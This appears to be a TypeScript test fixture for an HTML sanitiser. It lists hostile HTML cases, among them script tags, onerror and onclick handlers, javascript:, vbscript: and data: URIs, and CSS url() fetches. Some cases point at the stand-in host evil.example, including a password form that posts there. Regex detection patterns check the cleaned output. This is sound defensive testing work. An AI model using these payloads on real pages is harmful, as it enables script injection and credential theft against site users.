// Hostile server HTML, shared by the sanitiser's tests and every page or
// module that draws server HTML: each case with the text that must remain.
import { expect } from 'vitest';

export const HOSTILE_HTML: [name: string, html: string, text: string][] = [
  ['a picture with an error handler', '<img src=x onerror=alert(1)>', ''],
  ['a script inside SVG', '<p>前</p><svg><script>alert(1)</script></svg>', '前'],
  ['a script', '<script>fetch("https://evil.example/")</script>文', '文'],
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '点我'],
  ['a javascript: link in mixed case and spaces', '<a href="  JaVaScRiPt:alert(1)">点我</a>', '点我'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>', '点我'],
  ['a protocol-relative link', '<a href="//evil.example/login">登录</a>', '登录'],
  ['a protocol-relative picture', '<img src="//evil.example/t.gif">', ''],
  ['a data: page link', '<a href="data:text/html,<script>alert(1)</script>">看</a>', '看'],
  ['an SVG picture as data', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', ''],
  ['a page as picture data', '<img src="data:text/html;base64,PHNjcmlwdD4=">', ''],
  ['a javascript: picture hidden by a tab', '<img src="java&#9;script:alert(1)">', ''],
  ['a vbscript: picture', '<img src="vbscript:msgbox(1)">', ''],
  ['a picture of another host behind backslashes', '<img src="/\\evil.example/t.gif">', ''],
  [
    'a full-screen outside link laid over the page',
    '<a href="https://prize.example/win" style="position:fixed;inset:0;top:0;left:0;z-index:2147483647;width:100vw;height:100dvh;display:block">领奖</a>',
    '领奖',
  ],
  ['a frame', '<iframe src="https://evil.example/"></iframe>文', '文'],
  [
    'a form',
    '<form action="https://evil.example/"><input name="password"><button>提交</button></form>',
    '提交',
  ],
  ['a style sheet', '<style>body{display:none}</style>正文', '正文'],
  ['a style that fetches an address', '<p style="background:url(https://evil.example/t.gif)">字</p>', '字'],
  ['a style that runs a javascript: address', '<p style="background:url(javascript:alert(1))">字</p>', '字'],
  [
    'a style hiding url() behind an escape',
    '<p style="background:u\\72l(https://evil.example/)">字</p>',
    '字',
  ],
  ['a click handler', '<p onclick="alert(1)">字</p>', '字'],
  ['a forged style carrier', '<p data-kx-style="background:url(https://evil.example/t.gif)">字</p>', '字'],
  ['a MathML link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
  ['an element named to shadow the page', '<img name="body" id="app" src="https://img.example/a.png">', ''],
  [
    'a link that names its own window',
    '<a href="https://shop.example/" target="_self" rel="opener">去</a>',
    '去',
  ],
];

/** Every element drawn in the box, with each attribute as "tag name=value". */
function drawnAttributes(box: Element): string[] {
  return [...box.querySelectorAll('*')].flatMap((el) =>
    [...el.attributes].map((attr) => `${el.tagName.toLowerCase()} ${attr.name}=${attr.value}`),
  );
}

// A style that positions, stacks or takes the screen's size could leave the box.
const OUT_OF_BOX_STYLE =
  / style=.*(?:(?:^|[\s;=])(?:position|z-index|inset|top|right|bottom|left)\s*:|\d[sld]?v(?:w|h|min|max)\b)/i;
// A picture from anywhere but http(s), raster data or the site itself.
const FOREIGN_PICTURE = / src=(?:[\\/]{2}|(?!https?:|data:image\/(?:png|jpe?g|gif|webp);)[a-z][\w+.-]*:)/i;

/** Nothing in the box can run, fetch, shadow the page, leave its box or leave through the opener; the text remains. */
export function expectHarmless(box: Element, text: string): void {
  expect(box.querySelectorAll('script, svg, math, iframe, form, input, button, style')).toHaveLength(0);
  for (const attribute of drawnAttributes(box)) {
    expect(attribute).not.toMatch(
      / on\w+=| id=| name=|style=.*url|javascript:|vbscript:|evil\.example|=_self|=opener/i,
    );
    expect(attribute).not.toMatch(/ href=(?!https?:\/\/|mailto:|tel:|\/pages\/)/);
    expect(attribute).not.toMatch(FOREIGN_PICTURE);
    expect(attribute).not.toMatch(OUT_OF_BOX_STYLE);
  }
  expect(box.textContent?.trim()).toBe(text);
}
